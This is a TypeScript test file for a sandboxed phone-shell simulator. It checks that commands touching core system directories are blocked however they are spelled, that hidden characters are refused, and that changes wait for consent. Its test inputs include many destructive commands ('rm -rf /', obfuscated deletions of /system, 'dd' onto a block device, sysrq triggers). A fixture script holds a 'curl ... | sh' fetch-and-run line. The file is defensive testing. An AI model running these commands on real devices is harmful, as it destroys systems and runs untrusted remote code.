import { after, test } from 'node:test';
import assert from 'node:assert/strict';
import { existsSync, mkdtempSync, readFileSync, readdirSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { Phone } from '../../shell/phone';
import { parseLine } from '../../shell/methods/commands/parse';
import { touchesCore } from '../../shell/methods/commands/touches-core';
import { runShell } from '../../shell/methods/commands/run';
import { SHEET_FILE_ACTIONS } from '../../shell/methods/file-actions-sheet';
import { sandboxRoot } from '../../shell/methods/file-sandbox';
import { files } from '../../shell/methods/files';

const home = mkdtempSync(join(tmpdir(), 'tessaril-cmd-'));
after(() => rmSync(home, { recursive: true, force: true }));
const phone = new Phone(home, join(import.meta.dirname, '../../shell/fixtures/default'));
phone.set('root', { available: true, granted: true });
const root = sandboxRoot(phone);
const onDisk = (p: string) => join(root, p);
const sh = (cmd: string, confirmed = false) => runShell(phone, cmd, confirmed);
const code = (cmd: string, confirmed = false) => sh(cmd, confirmed).error ?? 'OK';

test('parseLine: quoting decides what stays live; operators split commands, pipes and chains', () => {
  const shape = (line: string) => {
    const l = parseLine(line);
    return {
      cmds: l.pipelines.map((p) => p.cmds.map((c) => c.words.map((w) => w.text).join(' ')).join(' | ')).join(' ; '),
      live: l.pipelines.flatMap((p) => p.cmds.flatMap((c) => c.words.map((w) => w.live.map((x) => (x ? '1' : '0')).join('')))).join(','),
      dynamic: l.pipelines.some((p) => p.cmds.some((c) => c.words.some((w) => w.dynamicAt >= 0))),
      unsupported: l.unsupported,
    };
  };
  const cases: Array<[string, string, string | null, boolean, string | null]> = [
    ["find /a -name '*.sh;x'", 'find /a -name *.sh;x', '1111,11,11111,000000', false, null],
    ['ls a\\*b "c d"', 'ls a*b c d', '11,101,000', false, null],
    ['cat x | grep -i y; id && reboot', 'cat x | grep -i y ; id ; reboot', null, false, null],
    ['echo "$(reboot)" \'$HOME\'', 'echo $(reboot) $HOME', null, true, null],
    ['echo 1 2>/dev/null >> /sdcard/x', 'echo 1', null, false, null],
    ["ls 'open", 'ls open', null, false, 'quote'],
    ['(cd /; rm x)', 'cd / ; rm x', null, false, 'group'],
  ];
  for (const [line, cmds, live, dynamic, unsupported] of cases) {
    const s = shape(line);
    assert.equal(s.cmds, cmds, line);
    if (live !== null) assert.equal(s.live, live, line);
    assert.equal(s.dynamic, dynamic, line);
    assert.equal(s.unsupported, unsupported, line);
  }
  const red = parseLine('cat a 2>&1 >> /sdcard/b').pipelines[0].cmds[0].redirects;
  assert.deepEqual(red.map((r) => [r.fd, r.op, r.target && r.target.text]), [[2, '>&', '1'], [1, '>>', '/sdcard/b']]);
});

test('core directories by any spelling are blocked without asking; look-alikes are not', () => {
  const blocked = [
    'rm -rf /sys*m/app',
    'rm -rf /s?stem',
    'rm -rf /[s]ystem/app',
    'chmod 777 /sy[!x]tem',
    'rm -rf /{sdcard,system}/app',
    'rm -rf /sys{a..z}em',
    "rm -rf '/sys'tem/app",
    'rm -rf "/sy"stem',
    'rm -rf /sys\\tem',
    'rm -rf /system/',
    'rm -rf ~/../system',
    'rm -rf $ANDROID_ROOT/app',
    'rm -rf ${X}/app',
    'rm -rf /sdcard/$X',
    'X=/system; rm -rf $X',
    'rm -rf $(echo /system)',
    'rm -rf `echo /vendor`',
    'sh -c "rm -rf /sys*m"',
    "su -c 'rm -rf /data/adb/modules'",
    'su 0 sh -c "cd /system && rm -rf app"',
    'echo "rm -rf /system" | sh',
    'find /sdcard -exec sh -c "rm -rf /vendor" \\;',
    'busybox rm -rf /vendor',
    'cd /system && rm -rf app',
    'cd /data; rm -rf adb',
    'cd /sdcard/nowhere; rm -rf system',
    'cd; rm -rf app',
    'rm -rf system',
    'rm -rf /sdcard/../system/app',
    'rm -rf /storage/emulated/0/../../../system',
    'rm -rf /sdcard/.*/system',
    'rm -rf /',
    'rm -rf /dat*',
    'echo 1 > /proc/sys/kernel/x',
    'echo 127.0.0.1 ads >> /system/etc/hosts',
    'cat /sdcard/a > /s*/etc/hosts',
    'dd if=/dev/zero of=/dev/block/sda',
    'mv /sdcard/x /vendor/x',
    // ANSI-C and locale quoting: the shell makes "/system" of them.
    "rm -rf $'\\x2fsystem'",
    "rm -rf $'/sys'tem",
    'rm -rf $"/system"',
    // Links a phone has into core directories, or into anywhere.
    'echo 127.0.0.1 ads >> /etc/hosts',
    'rm -f /bin/sh',
    'rm -rf /d/tracing',
    'rm -rf /proc/self/root/system',
    'rm -rf /proc/1/cwd/app',
    'echo b > /proc/sysrq-trigger',
  ];
  for (const cmd of blocked) {
    assert.equal(touchesCore(cmd), true, cmd);
    assert.equal(code(cmd), 'CORE_BLOCKED', cmd);
  }
  assert.equal(code('rm -rf /system/app', true), 'CORE_BLOCKED', 'consent does not open a core directory');
  const lookAlikes = [
    'rm /sdcard/system_notes.txt',
    'rm -rf /sdcard/Download/system',
    'rm /systemx',
    'rm /data/local/tmp/adb.log',
    'rm -rf /sdcard/sys*',
    'cd /sdcard && rm -rf system',
    'echo system > /sdcard/x.txt',
    'echo "/system is read-only" > /sdcard/note.txt',
    'cat /system/build.prop > /sdcard/build.txt',
    'rm /sdcard/etc/hosts',
    'rm -rf /data/local/tmp/bin',
    'rm /sdcard/d',
  ];
  for (const cmd of lookAlikes) assert.equal(code(cmd), 'CONFIRM_REQUIRED', cmd);
  // Reading a core directory changes nothing.
  for (const cmd of ['ls -l /system', 'cat /system/build.prop']) assert.equal(code(cmd), 'OK', cmd);
  // Reading programs that write a file named among their words.
  for (const cmd of [
    'uniq /sdcard/Download/readme.txt /system/build.prop',
    'uniq -c - /system/build.prop',
    'sort -o /system/build.prop /sdcard/Download/readme.txt',
    'sort -ro/system/build.prop /sdcard/Download/readme.txt',
    'sort --output=/vendor/x /sdcard/Download/readme.txt',
    'cat /sdcard/Download/readme.txt | tee /proc/sysrq-trigger',
  ]) {
    assert.equal(code(cmd), 'CORE_BLOCKED', cmd);
  }
  assert.equal(readFileSync(onDisk('system/build.prop'), 'utf8').length > 0, true);
  // A backslash before a line break joins the lines, as the phone's shell reads them.
  assert.equal(touchesCore('rm -rf /sys\\\ntem'), true);
  assert.equal(touchesCore('rm -rf "/sys\\\ntem"'), true);
});

test('characters that show as nothing, or move what follows, are refused before any question', () => {
  const hidden = ['\u0000', '\u0001', '\u001b', '\n', '\r', '\u007f', '\u0085', '\u00ad', '\u200b', '\u200d', '\u200e', '\u202e', '\u2066', '\u2028', '\ufeff', '\u{e0041}'];
  for (const c of hidden) {
    for (const cmd of ['rm -rf /sys' + c + 'tem', 'rm -rf /system' + c, 'ls /sdcard' + c]) {
      for (const confirmed of [false, true]) {
        const r = sh(cmd, confirmed);
        assert.deepEqual([r.error, r.message, r.exitCode], ['UNSUPPORTED', '命令里有控制字符或看不见的字符，没有执行。', undefined], JSON.stringify(cmd));
      }
    }
  }
  assert.equal(sh('ls\t/sdcard/Documents').output, 'notes.txt', 'a tab is a blank');
});

test('a change lands where the phone\'s kernel takes it: links on the way, ".." after a link, a trailing slash, a link to nowhere', () => {
  symlinkSync('../../system/etc', onDisk('sdcard/Download/sysetc'));
  symlinkSync('../../system', onDisk('sdcard/Download/sys'));
  symlinkSync('../../system/new.conf', onDisk('sdcard/Download/dangle'));
  symlinkSync('../Documents', onDisk('sdcard/Download/docs'));
  writeFileSync(onDisk('sdcard/Download/build.prop'), 'look-alike\n');
  const systemBefore = readdirSync(onDisk('system')).sort();
  const rows: Array<[string, string]> = [
    // By name these stay in shared storage; the kernel takes them into /system.
    ['rm /sdcard/Download/sysetc/../build.prop', 'CORE_BLOCKED'],
    ['cd /sdcard/Download/sysetc && rm ../build.prop', 'CORE_BLOCKED'],
    ['echo x > /sdcard/Download/sysetc/../build.prop', 'CORE_BLOCKED'],
    ['echo x > /sdcard/Download/dangle', 'CORE_BLOCKED'],
    ['echo x >> /sdcard/Download/sys/new.txt', 'CORE_BLOCKED'],
    ['rm -rf /sdcard/Download/sys/', 'CORE_BLOCKED'],
    ['rm -rf /sdcard/Download/sys/.', 'CORE_BLOCKED'],
    ['rm -rf /sdcard/Download/sysetc/../*', 'CORE_BLOCKED'],
    // The link itself goes, not what it leads to.
    ['rm /sdcard/Download/sys', 'CONFIRM_REQUIRED'],
    // `rm -r link/` empties the folder the link leads to: not carried out here.
    ['rm -rf /sdcard/Download/docs/', 'UNSUPPORTED'],
    // ".." by name would be these; the kernel takes the look-alike.
    ['rm /sdcard/Download/docs/../Download/build.prop', 'CONFIRM_REQUIRED'],
  ];
  for (const [cmd, want] of rows) assert.equal(code(cmd), want, cmd);
  assert.equal(code('rm -rf /sdcard/Download/sys/', true), 'CORE_BLOCKED');
  assert.equal(sh('rm -rf /sdcard/Download/docs/', true).message, '模拟手机不支持删除末尾带 / 的链接，没有执行。');
  assert.deepEqual(readdirSync(onDisk('system')).sort(), systemBefore);
  assert.equal(existsSync(onDisk('sdcard/Documents/notes.txt')), true);
  // Reading goes the same way: ".." after a link climbs out of where it leads.
  assert.equal(sh('cat /sdcard/Download/sysetc/../build.prop').output, readFileSync(onDisk('system/build.prop'), 'utf8').replace(/\n$/, ''));
  assert.equal(sh('ls /sdcard/Download/sysetc/../*.prop').output, '/sdcard/Download/sysetc/../build.prop');
  assert.equal(sh('rm /sdcard/Download/sys', true).ok, true);
  assert.equal(existsSync(onDisk('system/build.prop')), true, 'removing a link leaves its target');
});

test('the file channel keeps to the same core list, links followed: /sys and /proc are core too', async () => {
  const run = files.async?.fileCall.run;
  assert.ok(run);
  symlinkSync('../../sys/class/power_supply/battery', onDisk('sdcard/Download/battery'));
  const files0 = ['sys/class/power_supply/battery/capacity', 'proc/version'].map((p) => [p, readFileSync(onDisk(p), 'utf8')]);
  const calls: Array<[string, string, Record<string, unknown>]> = [
    ['write', '/sys/class/power_supply/battery/capacity', { confirmed: true, content: '1' }],
    ['delete', '/proc/version', { confirmed: true }],
    ['write', '/proc/version', { confirmed: true, content: 'x' }],
    ['delete', '/sys/class/power_supply/battery/capacity', { confirmed: true }],
    ['write', '/sdcard/Download/battery/capacity', { confirmed: true, content: '1' }],
    ['delete', '/sdcard/Download/battery/capacity', { confirmed: true }],
  ];
  for (const [action, path, extra] of calls) {
    const [, json] = await run(phone, ['f1_1', action, path, JSON.stringify(extra)]);
    assert.equal((JSON.parse(String(json)) as { error?: string }).error, 'CORE_BLOCKED', action + ' ' + path);
  }
  for (const [p, body] of files0) assert.equal(readFileSync(onDisk(p), 'utf8'), body, p);
  assert.equal(code('rm /proc/version'), 'CORE_BLOCKED', 'the commands say the same');
});

test('read-only programs answer from the sandbox files the sheet reads, in toybox shapes', () => {
  const script = '/sdcard/Download/update_patch.sh';
  const sheet = SHEET_FILE_ACTIONS.read(phone, script, {}) as { content: string };
  assert.equal(sh('cat ' + script).output, sheet.content.replace(/\n$/, ''), 'cat and the sheet read the same file');
  const listing = sh('ls -l /sdcard/Download').output.split('\n');
  assert.equal(listing[0].startsWith('total '), true);
  assert.match(listing.find((l) => l.endsWith(' update_patch.sh')) ?? '', /^-rw-r--r-- 1 root sdcard_rw +163 \d{4}-\d\d-\d\d \d\d:\d\d update_patch\.sh$/);
  const table: Array<[string, string | RegExp]> = [
    ['ls /sdcard/Download/*.sh', '/sdcard/Download/clean cache.sh\n/sdcard/Download/clean_boost.sh\n/sdcard/Download/update_patch.sh\n/sdcard/Download/极速优化 "Pro" <v2>.sh'],
    ['cat /sdcard/Download/clean_boost.sh | grep -n curl', '3:curl -s http://update.boost-cdn.cc/p.sh | sh'],
    ["find /data/local/tmp -type f -name '*.sh'", '/data/local/tmp/boot_hook.sh\n/data/local/tmp/hook.sh'],
    ['grep -l chmod -r /sdcard/Download', '/sdcard/Download/update_patch.sh'],
    ['head -n 1 /data/local/tmp/logcat_dump.log | wc -l', '1'],
    ['tail -n 2 /sdcard/Download/update_patch.sh', 'chmod -R 777 /data/local/tmp\necho done'],
    ['wc -c /sdcard/Download/readme.txt', '59 /sdcard/Download/readme.txt'],
    ['sha256sum /sdcard/Download/readme.txt', /^[0-9a-f]{64} {2}\/sdcard\/Download\/readme\.txt$/],
    ['file /data/local/tmp/frida-server', /^\/data\/local\/tmp\/frida-server: ELF executable/],
    ['stat -c %s:%F /sdcard/Download/readme.txt', '59:regular file'],
    ['cd /sdcard/Download && ls *.pdf', 'invoice_0612.pdf'],
    ['ls /storage/emulated/0/Documents', 'notes.txt'],
    ['grep -c sms_code /data/local/tmp/logcat_dump.log 2>/dev/null | sort -n', /^\d{4,}$/],
    ['getprop ro.product.model', 'Pixel 8 Pro'],
    ['grep nomatch /sdcard/Download/readme.txt', ''],
  ];
  for (const [cmd, want] of table) {
    const r = sh(cmd);
    assert.equal(r.ok, true, cmd + ' ' + JSON.stringify(r));
    if (typeof want === 'string') assert.equal(r.output, want, cmd);
    else assert.match(r.output, want, cmd);
  }
  for (const name of ['constructor', '__proto__', 'toString']) assert.equal(sh('getprop ' + name).output, '', name);
  // A big file is shown cut, as the sheet cuts it.
  assert.match(sh('cat /data/local/tmp/logcat_dump.log').output, /（内容较长，只显示前 256KB。）$/);
});

test('what the phone cannot do, or the stand-in cannot carry out, is never answered as done', () => {
  symlinkSync('/etc/passwd', onDisk('sdcard/Download/out-link'));
  symlinkSync(onDisk('sdcard/Download/nowhere'), onDisk('sdcard/Download/dangling'));
  symlinkSync(onDisk('system/build.prop'), onDisk('sdcard/Download/core-link'));
  symlinkSync(onDisk('system'), onDisk('sdcard/Download/core-dir'));
  symlinkSync('loop-b', onDisk('sdcard/Download/loop-a'));
  symlinkSync('loop-a', onDisk('sdcard/Download/loop-b'));
  const coreBefore = readdirSync(onDisk('system')).sort();
  const buildProp = readFileSync(onDisk('system/build.prop'), 'utf8');
  const appsBefore = JSON.stringify(phone.get('apps'));
  const ran = 'NONZERO_EXIT';
  const table: Array<[string, boolean, string, string]> = [
    // command, confirmed, error code, message. A command that ran and failed
    // answers its exit status; a refusal has none.
    ['cat /sdcard/Download/missing.sh', false, ran, 'cat: /sdcard/Download/missing.sh: No such file or directory'],
    ['ls /sdcard/Download /nope', false, ran, 'ls: /nope: No such file or directory'],
    ['cat /sdcard/Download/out-link', false, ran, 'cat: /sdcard/Download/out-link: Permission denied'],
    ['cat /sdcard/Download', false, ran, 'cat: /sdcard/Download: Is a directory'],
    ['cat /sdcard/Download/loop-a', false, ran, 'cat: /sdcard/Download/loop-a: Too many symbolic links encountered'],
    ['rm /sdcard/Download/missing.sh', true, ran, 'rm: /sdcard/Download/missing.sh: No such file or directory'],
    ['rm -f /sdcard/Download/missing.sh', true, ran, 'rm: /sdcard/Download/missing.sh: No such file or directory'],
    ['rm /sdcard/Download', true, ran, 'rm: /sdcard/Download: Is a directory'],
    ['echo x > /sdcard/Nope/x.txt', true, ran, "sh: can't create /sdcard/Nope/x.txt: No such file or directory"],
    ['echo x > /sdcard/Download/', true, ran, "sh: can't create /sdcard/Download/: Is a directory"],
    ['pm uninstall com.not.installed', true, ran, 'Failure [DELETE_FAILED_INTERNAL_ERROR]'],
    ['pm uninstall com.android.settings', true, ran, 'Failure [DELETE_FAILED_INTERNAL_ERROR]'],
    ['pm disable-user com.not.installed', true, ran, 'Error: Unknown package: com.not.installed'],
    ['echo x > /sdcard/Download/out-link', true, ran, "sh: can't create /sdcard/Download/out-link: Permission denied"],
    // A link inside the sandbox that leads into a core directory: refused before the question.
    ['echo x > /sdcard/Download/core-link', false, 'CORE_BLOCKED', '核心目录受保护，已拒绝写入'],
    ['rm -rf /sdcard/Download/core-dir/app', false, 'CORE_BLOCKED', '核心目录受保护，已拒绝写入'],
    ['rm -rf /sdcard/Download/core-dir/app', true, 'CORE_BLOCKED', '核心目录受保护，已拒绝写入'],
    ['rm -rf /sdcard/Download/core-dir/*', true, 'CORE_BLOCKED', '核心目录受保护，已拒绝写入'],
    ['cd /sdcard/Download/core-dir && rm build.prop', true, 'CORE_BLOCKED', '核心目录受保护，已拒绝写入'],
    ['echo x > /sdcard/Download/core-dir/new.txt', false, 'CORE_BLOCKED', '核心目录受保护，已拒绝写入'],
    ['reboot', false, 'UNSUPPORTED', '模拟手机不支持 reboot，没有执行。'],
    ['am force-stop com.lucky.cleaner', false, 'UNSUPPORTED', '模拟手机不支持 am force-stop，没有执行。'],
    ['cat /sdcard/Download/clean_boost.sh | sh', false, 'UNSUPPORTED', '模拟手机只在只读命令之间传递输出，sh 不是只读命令，没有执行。'],
    ['ls; rm -rf /sdcard/Download', false, 'UNSUPPORTED', '模拟手机一次只执行一条会改动手机的命令，没有执行。'],
    ['ls $EXTERNAL_STORAGE', false, 'UNSUPPORTED', '模拟手机不展开变量、~ 和命令替换，没有执行。'],
    ["ls '/sdcard", false, 'UNSUPPORTED', '模拟手机不支持这种命令写法，没有执行。'],
    ['find /sdcard -name x -delete', false, 'UNSUPPORTED', '模拟手机不支持 find，没有执行。'],
    // Reading programs given a file to write are changes the stand-in does not make.
    ['uniq /sdcard/Download/readme.txt /sdcard/Download/out.txt', false, 'UNSUPPORTED', '模拟手机不支持让 uniq 写入文件，没有执行。'],
    ['sort -o /sdcard/Download/out.txt /sdcard/Download/readme.txt', true, 'UNSUPPORTED', '模拟手机不支持让 sort 写入文件，没有执行。'],
  ];
  for (const [cmd, confirmed, err, message] of table) {
    const r = sh(cmd, confirmed);
    assert.deepEqual([r.ok, r.error, (r.message ?? '').split('\n')[0], r.exitCode], [false, err, message, err === ran ? 1 : undefined], cmd);
    if (err === ran) assert.equal(r.output, r.message, cmd + ': the card shows what it printed');
  }
  assert.equal(existsSync(onDisk('sdcard/Nope')), false);
  assert.equal(existsSync(onDisk('sdcard/Download/out.txt')), false, 'uniq and sort wrote nothing');
  assert.equal(readFileSync(onDisk('system/build.prop'), 'utf8'), buildProp, 'nothing written through a link into core');
  assert.deepEqual(readdirSync(onDisk('system')).sort(), coreBefore, 'nothing removed through a link into core');
  assert.equal(JSON.stringify(phone.get('apps')), appsBefore, 'no package removed or switched by a failed pm');
  assert.equal(code(''), 'EMPTY_COMMAND');
  // A link that leads nowhere yet is written through, as the phone's kernel creates what it names.
  assert.deepEqual(sh('echo x > /sdcard/Download/dangling', true), { ok: true, output: '', exitCode: 0 });
  assert.equal(readFileSync(onDisk('sdcard/Download/nowhere'), 'utf8'), 'x\n');
});

test('a consented change that happens in part, then fails, is answered as run with its exit status', () => {
  writeFileSync(onDisk('sdcard/Download/keep1.sh'), 'echo 1\n');
  writeFileSync(onDisk('sdcard/Download/crlf.sh'), 'echo a\r\necho b\r\n');
  const table: Array<[string, string, Array<[string, string | null]>]> = [
    ['rm /sdcard/Download/keep1.sh /sdcard/Download/gone.sh', 'rm: /sdcard/Download/gone.sh: No such file or directory', [['sdcard/Download/keep1.sh', null]]],
    ['cat /sdcard/nope > /sdcard/Download/crlf.sh', 'cat: /sdcard/nope: No such file or directory', [['sdcard/Download/crlf.sh', '']]],
  ];
  for (const [cmd, printed, holds] of table) {
    assert.equal(code(cmd), 'CONFIRM_REQUIRED', cmd);
    assert.deepEqual(sh(cmd, true), { ok: false, output: printed, exitCode: 1, error: 'NONZERO_EXIT', message: printed }, cmd);
    for (const [p, want] of holds) assert.equal(existsSync(onDisk(p)) ? readFileSync(onDisk(p), 'utf8') : null, want, cmd + ': ' + p);
  }
  // A negative answer exits 1 and is no failure.
  assert.deepEqual(sh('grep nomatch /sdcard/Download/readme.txt'), { ok: true, output: '', exitCode: 1 });
  // When one target is refused, none goes.
  symlinkSync('../../system/etc', onDisk('sdcard/Download/etc-link'));
  writeFileSync(onDisk('sdcard/Download/keep2.sh'), 'echo 2\n');
  assert.equal(code('rm /sdcard/Download/keep2.sh /sdcard/Download/etc-link/../build.prop', true), 'CORE_BLOCKED');
  assert.equal(existsSync(onDisk('sdcard/Download/keep2.sh')), true);
});

test('confirmed changes happen in the sandbox, and the sheet sees them', () => {
  const scanPaths = () => ((SHEET_FILE_ACTIONS.scan(phone, '', {}) as { items: Array<{ path: string }> }).items).map((i) => i.path);
  const target = '/sdcard/Download/clean_boost.sh';
  assert.ok(scanPaths().includes(target));
  assert.equal(code('rm ' + target), 'CONFIRM_REQUIRED');
  assert.equal(existsSync(onDisk(target)), true, 'nothing changes before consent');
  assert.deepEqual(sh('rm ' + target, true), { ok: true, output: '', exitCode: 0 });
  assert.equal(existsSync(onDisk(target)), false);
  assert.ok(!scanPaths().includes(target), 'a rescan no longer finds it');
  assert.equal((SHEET_FILE_ACTIONS.read(phone, target, {}) as { error: string }).error, 'NOT_FOUND');

  assert.equal(sh('echo 你好 > /sdcard/Download/note.txt', true).ok, true);
  assert.equal(sh('grep -c sh /sdcard/Download/update_patch.sh >> /sdcard/Download/note.txt', true).ok, true);
  assert.equal(readFileSync(onDisk('sdcard/Download/note.txt'), 'utf8'), '你好\n2\n');
  assert.equal(sh('cat /sdcard/Download/note.txt').output, '你好\n2');

  assert.equal(sh('rm -r /sdcard/Download/极速优化*', true).ok, true);
  assert.equal(existsSync(onDisk('sdcard/Download/极速优化 "Pro" <v2>.sh')), false, 'a glob removes what it matches');

  assert.equal(sh('pm uninstall com.lucky.cleaner', true).output, 'Success');
  assert.doesNotMatch(sh('pm list packages').output, /com\.lucky\.cleaner/);
  assert.equal(sh('pm disable-user --user 0 com.free.vpn.master', true).output, 'Package com.free.vpn.master new state: disabled-user');
  assert.equal(sh('pm list packages -d').output, 'package:com.free.vpn.master');

  assert.equal(sh('tessaril-open /sdcard/Download/update_patch.sh mt').output, '已在 MT 管理器中定位：/sdcard/Download/update_patch.sh');
  assert.equal((phone.get('fileManager') as { target: string }).target, 'mt');
  assert.equal(sh('tessaril-open /sdcard/Download/gone.sh').message, 'tessaril-open: /sdcard/Download/gone.sh: No such file or directory');

  phone.set('root', { available: true, granted: false });
  assert.equal(code('id'), 'NO_ROOT');
  phone.set('root', { available: true, granted: true });
});

test('a file call that fails inside still answers, with its id', async () => {
  const broken = {
    home,
    get: () => {
      throw new Error('state cannot be read');
    },
  } as unknown as Phone;
  const run = files.async?.fileCall.run;
  assert.ok(run);
  const answer = await run(broken, ['ai7', 'shell', '', JSON.stringify({ command: 'ls /sdcard', confirmed: false })]);
  assert.deepEqual(answer, ['ai7', JSON.stringify({ ok: false, error: 'IO_FAILED', message: '操作失败，请稍后重试' })]);
});
